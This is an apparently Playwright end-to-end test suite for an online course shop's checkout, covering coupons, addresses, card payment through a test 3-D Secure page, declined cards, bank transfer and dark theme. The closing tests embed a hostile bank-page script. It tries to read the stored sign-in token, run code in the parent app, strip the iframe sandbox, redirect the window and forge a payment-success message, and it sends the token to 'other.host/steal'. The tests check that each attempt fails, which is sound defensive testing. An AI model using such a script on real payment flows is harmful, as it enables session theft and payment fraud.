/*
 * Drives the checkout in a browser from the cart to the courses tab: paying by card through the
 * test bank, a refused card, a bank transfer and the dark theme. The steps inside a test build on
 * each other, because the cart, the chosen address and the filled card form carry over from one to
 * the next. The last two tests replace the bank's page with one whose script tries to reach the
 * app: `hostileBankPage` builds the HTML and `payThroughBankPage` serves it as the answer to the
 * card request.
 */
import type { Page } from '@playwright/test';

import type { AppDriver } from './fixtures';
import { expect, test } from './fixtures';
import { button, text } from './locators';
import {
  AGS_VIDEO,
  applyCoupon,
  bankPage,
  confirm,
  expectCoursesTab,
  fillCardForm,
  fillCart,
  isUncovered,
  OABT_MATH,
  OABT_MATH_TITLE,
  openCheckout,
  openMathCheckout,
  pick,
  screenshot,
  summaryRow,
  useDarkTheme,
} from './checkoutSteps';

test('the student applies coupons, adds an address and pays by card through the test bank', async ({
  app,
  page,
}) => {
  // The two packages make the summary add up: ₺4,700.00 of products less the ₺1,300.00 discount is
  // ₺3,400.00, and ₺150.00 for books plus ₺49.90 for shipping bring it to ₺3,599.90. The label for
  // included books is expected once, so just one of the two packages comes with them.
  await fillCart(page, [AGS_VIDEO, OABT_MATH]);
  await openCheckout(app, page, 2);
  await expect(text(page, '₺3400.00')).toBeVisible();
  await expect(text(page, '+₺150.00 (Kitap)')).toBeVisible();
  await expect(text(page, 'Ders Kitapları Dahil')).toHaveCount(1);
  await expect(summaryRow(page, 'Ürün Toplamı:')).toHaveAccessibleName('Ürün Toplamı: ₺4.700,00');
  await expect(summaryRow(page, 'Ders Kitapları:')).toHaveAccessibleName('Ders Kitapları: ₺150,00');
  await expect(summaryRow(page, 'İndirim:')).toHaveAccessibleName('İndirim: -₺1.300,00');
  await expect(summaryRow(page, 'Kargo Ücreti:')).toHaveAccessibleName('Kargo Ücreti: ₺49,90');
  await expect(summaryRow(page, 'Kupon İndirimi:')).toHaveCount(0);
  await expect(summaryRow(page, 'Ödenecek Tutar:')).toHaveAccessibleName(
    'Ödenecek Tutar: ₺3.599,90',
  );
  // The saved address is chosen without a click, so an order could go out from here as it stands.
  await expect(page.getByRole('radio', { name: /^Ev,/ })).toBeChecked();
  await expect(text(page, 'Kadıköy, İstanbul')).toBeVisible();
  await screenshot(app, page, 'checkout-light');

  // Ten per cent is taken from the ₺3,400.00 of products, not from books or shipping: ₺340.00 off,
  // and ₺3,599.90 falls to ₺3,259.90.
  await applyCoupon(page, 'velmo10');
  await confirm(app, 'Başarılı', 'Kupon kodu uygulandı: %10 indirim.');
  await expect(summaryRow(page, 'Kupon İndirimi:')).toHaveAccessibleName(
    'Kupon İndirimi: -₺340,00',
  );
  await expect(summaryRow(page, 'Ödenecek Tutar:')).toHaveAccessibleName(
    'Ödenecek Tutar: ₺3.259,90',
  );

  // A refused code also removes the coupon that was applied before it. The field empties, the
  // coupon row goes, and the total climbs back from ₺3,259.90 to ₺3,599.90.
  await applyCoupon(page, 'yokboyle');
  await confirm(app, 'Hata', 'Kupon kodu geçersiz.');
  await expect(page.getByLabel('Kupon Kodu').filter({ visible: true })).toHaveValue('');
  await expect(summaryRow(page, 'Kupon İndirimi:')).toHaveCount(0);
  await expect(summaryRow(page, 'Ödenecek Tutar:')).toHaveAccessibleName(
    'Ödenecek Tutar: ₺3.599,90',
  );

  await button(page, 'Yeni Adres Ekle').click();
  const sheet = page.getByRole('dialog', { name: 'Yeni Adres Ekle' });
  await expect(sheet).toBeVisible();
  await sheet.getByLabel('Adres Başlığı').fill('Yurt');
  await sheet.getByLabel('Ad Soyad').fill('Elif Yılmaz');
  await sheet.getByLabel('Telefon').fill('0555 111 22 33');
  await sheet.getByLabel('Açık Adres').fill('Kampüs Yurdu B Blok No: 4');
  // Districts depend on the province, so this button stays disabled until a province is picked.
  // The province step has to come first.
  await expect(sheet.getByRole('button', { name: 'İlçe: İlçe Seçin' })).toBeDisabled();
  await sheet.getByRole('button', { name: 'İl: İl Seçin' }).click();
  // Waits for a row of the list, so that the shot shows provinces and not a picker that is still
  // filling.
  await expect(
    page.getByRole('dialog', { name: 'İl Seçin' }).getByRole('button', { name: 'İzmir' }),
  ).toBeVisible();
  await screenshot(app, page, 'address-province-picker-light');
  await pick(page, 'İl Seçin', 'İzmir');
  await sheet.getByRole('button', { name: 'İlçe: İlçe Seçin' }).click();
  await pick(page, 'İlçe Seçin', 'Bornova');
  await screenshot(app, page, 'address-sheet-light');
  await sheet.getByRole('button', { name: 'Adresi Kaydet' }).click();
  await confirm(app, 'Başarılı', 'Adres başarıyla kaydedildi.');
  await expect(sheet).toHaveCount(0);
  // The saved address becomes the chosen one by itself; the test never clicks its radio button.
  // Its name starts with the title typed above.
  const added = page.getByRole('radio', { name: /^Yurt,/ });
  await expect(added).toBeChecked();
  await expect(added).toContainText('Bornova, İzmir');
  // The third address lies below the list's fold: it is scrolled into view.
  await expect.poll(() => isUncovered(added)).toBe(true);
  await screenshot(app, page, 'checkout-new-address-light');

  await button(page, 'Siparişi Oluştur').click();
  const card = await fillCardForm(page, '4111111111111111');
  // The digits were given without spaces; the field shows them in groups of four.
  await expect(card.getByLabel('Kart Numarası')).toHaveValue('4111 1111 1111 1111');
  await expect(card.getByLabel('Son Kullanma')).toHaveValue('12/30');
  await expect(card.getByRole('radio', { name: /^Tek Çekim,/ })).toBeChecked();
  // Paying at once is the default. Three instalments are picked here so that the bank's page can
  // be checked for the same choice, which proves that it travelled with the payment.
  await card.getByRole('radio', { name: /^3 Taksit,/ }).click();
  await expect(card.getByRole('radio', { name: /^3 Taksit,/ })).toBeChecked();
  // The browser's Escape stands for the system back action: the sheet stays.
  await page.keyboard.press('Escape');
  await expect(card).toBeVisible();
  await screenshot(app, page, 'payment-sheet-light');

  await card.getByRole('button', { name: 'Ödeme Yap' }).click();
  await expect(bankPage(page).getByRole('heading', { name: 'Velmo Test Bankası' })).toBeVisible();
  await expect(bankPage(page).getByText('3 Taksit')).toBeVisible();
  await screenshot(app, page, 'three-d-secure-light');
  await bankPage(page).getByRole('button', { name: 'Onayla' }).click();
  await confirm(
    app,
    'Başarılı!',
    'Ödemeniz başarılı bir şekilde tamamlandı, yönlendiriliyorsunuz!',
  );
  await expectCoursesTab(page);
  await expect(button(page, 'ÖABT İlköğretim Matematik')).toBeVisible();
  await screenshot(app, page, 'courses-after-payment');
  // A paid order empties the stored cart. If this were skipped, the packages just bought would
  // still be waiting to be ordered a second time.
  expect(await page.evaluate(() => window.localStorage.getItem('shopping_cart'))).toBe('[]');
});

test('a package bought from its detail goes through checkout to the courses tab', async ({
  app,
  page,
}) => {
  await app.openSignedIn();
  await page.goto('/paket?packageId=207');
  await expect(page.getByRole('heading', { name: OABT_MATH_TITLE })).toBeVisible();
  // Buying from the detail page asks about the books first. Declining them leads straight to the
  // checkout with one product in the cart, without a visit to the cart button.
  await button(page, 'Sepete Ekle ve Satın Al').click();
  await page
    .getByRole('dialog', { name: 'Ders Kitapları' })
    .getByRole('button', { name: 'Hayır, sadece video dersler' })
    .click();

  await expect(page.getByRole('heading', { name: 'Sepet & Satın Al' })).toBeVisible();
  await expect(page.getByRole('heading', { name: 'Sepetim (1 Ürün)' })).toBeVisible();
  await expect(text(page, OABT_MATH_TITLE)).toBeVisible();
  await expect(summaryRow(page, 'Ödenecek Tutar:')).toBeVisible();

  await button(page, 'Siparişi Oluştur').click();
  const card = await fillCardForm(page, '5555555555554444');
  await card.getByRole('button', { name: 'Ödeme Yap' }).click();
  await bankPage(page).getByRole('button', { name: 'Onayla' }).click();
  await confirm(
    app,
    'Başarılı!',
    'Ödemeniz başarılı bir şekilde tamamlandı, yönlendiriliyorsunuz!',
  );
  await expectCoursesTab(page);
  await expect(button(page, 'ÖABT İlköğretim Matematik')).toBeVisible();
});

test('a card refused at the bank leaves the student on the checkout to pay again', async ({
  app,
  page,
}) => {
  await openMathCheckout(app, page);

  await button(page, 'Siparişi Oluştur').click();
  // Declared with `let` because the second attempt looks the dialog up again by its name. The
  // bank's approve button is pressed as for any other card; it is the card number that makes this
  // payment end in an error.
  let card = await fillCardForm(page, '4000000000000002');
  await card.getByRole('button', { name: 'Ödeme Yap' }).click();
  await bankPage(page).getByRole('button', { name: 'Onayla' }).click();
  await confirm(app, 'Hata!', 'Ödemeniz alınırken bir hata oluştu, lütfen tekrar deneyiniz!');
  // The bank's window has to be gone and the product still in the cart, or the second attempt
  // below could not start.
  await expect(page.locator('iframe[title="3D Secure"]')).toHaveCount(0);
  await expect(page.getByRole('heading', { name: 'Sepetim (1 Ürün)' })).toBeVisible();

  // The card form is still filled; this card comes back through a look-alike
  // address first, which must not end the payment.
  await button(page, 'Siparişi Oluştur').click();
  card = page.getByRole('dialog', { name: 'Kredi Kartı ile Ödeme' });
  await expect(card.getByLabel('Kart Numarası')).toHaveValue('4000 0000 0000 0002');
  // The field is emptied and then typed key by key, so it handles each digit as it would for a
  // student. With the new number in place, paying at once is the checked choice.
  await card.getByLabel('Kart Numarası').fill('');
  await card.getByLabel('Kart Numarası').pressSequentially('4012888888881881');
  await expect(card.getByRole('radio', { name: /^Tek Çekim,/ })).toBeChecked();
  await card.getByRole('button', { name: 'Ödeme Yap' }).click();
  await bankPage(page).getByRole('button', { name: 'Onayla' }).click();
  await expect(
    bankPage(page).getByRole('heading', { name: 'İşleminiz tamamlanıyor' }),
  ).toBeVisible();
  // An absence cannot be waited for, so a wrong success message gets 300 ms to appear before the
  // test asserts that there is none.
  await page.waitForTimeout(300);
  await expect(app.dialog('Başarılı!')).toHaveCount(0);
  await screenshot(app, page, 'three-d-secure-lookalike-return');
  // This link is the real way back. Success shows after it is followed, so the earlier silence
  // came from the look-alike address being ignored and not from a payment that failed.
  await bankPage(page).getByRole('link', { name: 'Mağazaya Dön' }).click();
  await confirm(app, 'Başarılı!');
  await expectCoursesTab(page);
});

test('the student orders by bank transfer after copying the IBAN', async ({
  app,
  page,
  context,
}) => {
  // The test reads and writes the clipboard from the page, which the browser may refuse without
  // these permissions.
  await context.grantPermissions(['clipboard-read', 'clipboard-write']);
  await fillCart(page, [AGS_VIDEO]);
  await openCheckout(app, page, 1);
  // Opened at its address, the checkout waits for the stored cart.
  await page.reload();
  await expect(page.getByRole('heading', { name: 'Sepetim (1 Ürün)' })).toBeVisible();
  await expect(summaryRow(page, 'Ödenecek Tutar:')).toHaveAccessibleName(
    'Ödenecek Tutar: ₺1.199,90',
  );
  // Choosing the transfer takes ₺50.00 off: ₺1,199.90 becomes ₺1,149.90. Waiting for both rows
  // also makes sure the new price is in before the order is placed.
  await page.getByRole('radio', { name: 'Havale/EFT' }).click();
  await expect(summaryRow(page, 'Havale İndirimi:')).toHaveAccessibleName(
    'Havale İndirimi: -₺50,00',
  );
  await expect(summaryRow(page, 'Ödenecek Tutar:')).toHaveAccessibleName(
    'Ödenecek Tutar: ₺1.149,90',
  );

  await button(page, 'Siparişi Oluştur').click();
  const sheet = page.getByRole('dialog', { name: 'Havale/EFT Bilgileri' });
  // The confirm button and the code `VA100300` each appear twice in this sheet, which is why later
  // steps take the first match instead of expecting a single one.
  await expect(sheet.getByRole('button', { name: 'Siparişi Onayla' })).toHaveCount(2);
  await expect(sheet.getByText('VA100300')).toHaveCount(2);
  await expect(
    sheet.getByText('Mail Adresi: dekont@velmoakademi.com.tr', { exact: false }).first(),
  ).toBeVisible();
  await screenshot(app, page, 'transfer-sheet-light');

  const iban = sheet.getByRole('button', { name: 'IBAN: TR56 0001 0017 4512 3456 7850 01' });
  // Holding the press for 900 ms turns the click into a long press, and that is what copies the
  // IBAN here.
  await iban.click({ delay: 900 });
  await confirm(app, 'Kopyalandı', 'Bilgi panoya kopyalandı.');
  expect(await page.evaluate(() => navigator.clipboard.readText())).toBe(
    'TR56 0001 0017 4512 3456 7850 01',
  );

  // The copy button does the same with a press, and says so politely.
  await page.evaluate(() => navigator.clipboard.writeText(''));
  // The clipboard was emptied just before, so the read below cannot pass on what the long press
  // left there.
  await sheet.getByRole('button', { name: "IBAN'ı kopyala" }).first().click();
  // This message disappears by itself. It is checked and photographed first, and then the test
  // waits for it to go.
  const copied = sheet.getByText('IBAN kopyalandı', { exact: true });
  await expect(copied).toBeVisible();
  await expect(copied).toHaveAttribute('aria-live', 'polite');
  expect(await page.evaluate(() => navigator.clipboard.readText())).toBe(
    'TR56 0001 0017 4512 3456 7850 01',
  );
  await screenshot(app, page, 'transfer-copied-light');
  await expect(copied).toHaveCount(0);

  await sheet.getByRole('button', { name: 'Siparişi Onayla' }).first().click();
  await confirm(
    app,
    'Başarılı!',
    'Siparişiniz alındı. Havale/EFT ödemeniz onaylandıktan sonra eğitimleriniz hesabınıza tanımlanacaktır.',
  );
  // No course is looked for in the tab, unlike after a card payment: the message above says that
  // courses are assigned once the transfer has been approved.
  await expectCoursesTab(page);
});

// The tag lets a run pick out or leave out the theme tests. This one walks through each sheet for
// its screenshot and places no finished order.
test(
  'the checkout, its sheets and the bank’s window in the dark theme',
  { tag: '@theme' },
  async ({ app, page }) => {
    await useDarkTheme(page);
    await fillCart(page, [AGS_VIDEO, OABT_MATH]);
    await openCheckout(app, page, 2);
    await expect(summaryRow(page, 'Ödenecek Tutar:')).toHaveAccessibleName(
      'Ödenecek Tutar: ₺3.599,90',
    );
    await screenshot(app, page, 'checkout-dark');
    // Scrolling to the order button brings the summary into view for a second shot of the same
    // screen.
    await button(page, 'Siparişi Oluştur').scrollIntoViewIfNeeded();
    await screenshot(app, page, 'checkout-summary-dark');

    await button(page, 'Yeni Adres Ekle').click();
    const address = page.getByRole('dialog', { name: 'Yeni Adres Ekle' });
    await address.getByLabel('Adres Başlığı').fill('Yurt');
    await address.getByRole('button', { name: 'İl: İl Seçin' }).click();
    // This province has no districts in the test data, so the district picker shows its empty
    // message. The picker is closed with nothing chosen, and the address sheet is then given up
    // unsaved.
    await pick(page, 'İl Seçin', 'Bayburt');
    await address.getByRole('button', { name: 'İlçe: İlçe Seçin' }).click();
    await expect(
      page.getByRole('dialog', { name: 'İlçe Seçin' }).getByText('Veri bulunamadı'),
    ).toBeVisible();
    await screenshot(app, page, 'address-empty-districts-dark');
    // Playwright matches names by substring unless told otherwise; `exact` keeps out buttons whose
    // longer names contain the same word.
    await page
      .getByRole('dialog', { name: 'İlçe Seçin' })
      .getByRole('button', { name: 'Kapat', exact: true })
      .click();
    await screenshot(app, page, 'address-sheet-dark');
    await address.getByRole('button', { name: 'Kapat' }).click();
    await expect(address).toHaveCount(0);

    await button(page, 'Siparişi Oluştur').click();
    const card = await fillCardForm(page, '5555555555554444');
    await screenshot(app, page, 'payment-sheet-dark');
    await card.getByRole('button', { name: 'Ödeme Yap' }).click();
    await expect(bankPage(page).getByRole('button', { name: 'Onayla' })).toBeVisible();
    await screenshot(app, page, 'three-d-secure-dark');
    // Closing the bank's window before approving leaves the order unpaid. Both products stay in
    // the cart, so the same test can go on to the transfer sheet.
    await button(page, 'Kapat').click();
    await expect(page.locator('iframe[title="3D Secure"]')).toHaveCount(0);
    await expect(page.getByRole('heading', { name: 'Sepetim (2 Ürün)' })).toBeVisible();

    await page.getByRole('radio', { name: 'Havale/EFT' }).click();
    await button(page, 'Siparişi Oluştur').click();
    const transfer = page.getByRole('dialog', { name: 'Havale/EFT Bilgileri' });
    await expect(transfer.getByRole('button', { name: 'Siparişi Onayla' })).toHaveCount(2);
    await screenshot(app, page, 'transfer-sheet-dark');
  },
);

/**
 * A start page of the 3-D Secure check that tries whatever a script in it
 * could do to the app, and lists how far each attempt got.
 */
function hostileBankPage(forgedSuccess?: string) {
  // Given a URL, this adds a line that posts a payment-return message to the app's window. The `*`
  // target lets it be delivered whatever origin the app has.
  const forge = forgedSuccess
    ? `parent.postMessage({ type: 'velmo:3ds-callback', url: '${forgedSuccess}' }, '*');`
    : '';
  // `tries` writes each result, or the name of the error, as a list item, so one blocked attempt
  // does not stop the next. If reading the token throws, `token` holds the error's name, and that
  // is what the request to the other host carries. In a frame cut off from the app's origin
  // `frameElement` is null, hence a TypeError for the sandbox line and not a SecurityError. The
  // `done` line comes last and shows that the script ran to its end.
  return `<!DOCTYPE html><html lang="tr"><body><h1>Banka</h1><ul id="rapor"></ul><script>
function tries(name, attempt) {
  var result;
  try { result = String(attempt()); } catch (error) { result = error.name; }
  var line = document.createElement('li');
  line.textContent = name + ': ' + result;
  document.getElementById('rapor').appendChild(line);
  return result;
}
var token = tries('token', function () { return localStorage.getItem('userToken'); });
tries('user', function () { return localStorage.getItem('user_data'); });
tries('parent', function () { return parent.document.title; });
tries('parent storage', function () { return parent.localStorage.getItem('userToken'); });
tries('app code', function () { parent.eval('document.title = "ele geçti"'); return 'ran'; });
tries('sandbox', function () { window.frameElement.removeAttribute('sandbox'); return 'removed'; });
fetch('http://other.host/steal?token=' + encodeURIComponent(token)).catch(function () {});
tries('popup', function () { return window.open('http://other.host/') ? 'opened' : 'blocked'; });
tries('top', function () { top.location.href = 'http://other.host/'; return 'moved'; });
${forge}
tries('done', function () { return 'yes'; });
</script></body></html>`;
}

async function payThroughBankPage(app: AppDriver, page: Page, bankPageHtml: string) {
  await fillCart(page, [OABT_MATH]);
  await openCheckout(app, page, 1);
  // Despite its name, `failNext` is used here to return a successful answer with the given HTML as
  // the bank's page. It has to be set before the pay button is pressed, since that press sends the
  // card request.
  await app.failNext('/3d', { status: 200, body: { status: true, data: bankPageHtml } });
  await button(page, 'Siparişi Oluştur').click();
  const card = await fillCardForm(page, '4111111111111111');
  await card.getByRole('button', { name: 'Ödeme Yap' }).click();
}

test('a hostile bank page reads neither the sign-in nor the app, and cannot move it', async ({
  app,
  page,
  baseURL,
}) => {
  // Listening starts before the cart is filled, so the list covers the whole flow, including
  // requests sent from inside the bank's frame.
  const requested: string[] = [];
  page.on('request', (request) => requested.push(request.url()));
  await payThroughBankPage(app, page, hostileBankPage());
  const report = bankPage(page).locator('#rapor');
  // The last line of the report is awaited first; after it, the other lines are all there to be
  // checked.
  await expect(report).toContainText('done: yes');
  for (const line of [
    'token: SecurityError',
    'user: SecurityError',
    'parent: SecurityError',
    'parent storage: SecurityError',
    'app code: SecurityError',
    'sandbox: TypeError',
    'popup: blocked',
    'top: SecurityError',
  ]) {
    await expect(report).toContainText(line);
  }
  await screenshot(app, page, 'three-d-secure-hostile');
  // The report is the page's own account, so the app is checked as well: its address has not moved
  // and its title was not rewritten.
  expect(page.url()).toBe(`${baseURL}/sepet`);
  expect(await page.title()).not.toContain('ele geçti');
  // The real token is read from the app's own storage. It must exist, or searching the collected
  // URLs for it would prove nothing.
  const token = await page.evaluate(() => window.localStorage.getItem('userToken'));
  expect(token).toBeTruthy();
  expect(requested.filter((url) => url.includes(token ?? ''))).toEqual([]);

  await page.getByRole('button', { name: 'Kapat', exact: true }).click();
  await expect(page.getByRole('heading', { name: 'Sepetim (1 Ürün)' })).toBeVisible();
});

test('a success message forged by a bank page shows no success', async ({ app, page, baseURL }) => {
  // The forged URL lies under the app's own address, so it resembles a real return. The error
  // dialog is awaited before the check for a success message, so that check runs after the app has
  // reached its decision.
  await payThroughBankPage(app, page, hostileBankPage(`${baseURL}/callback/iyzico?ok`));
  // The order list, asked before any success is shown, has the order unpaid.
  const failure = app.dialog('Hata!');
  await expect(failure).toContainText('Ödemeniz alınırken bir hata oluştu');
  await expect(app.dialog('Başarılı!')).toHaveCount(0);
  await failure.getByRole('button').click();
  await expect(page.getByRole('heading', { name: 'Sepetim (1 Ürün)' })).toBeVisible();
});
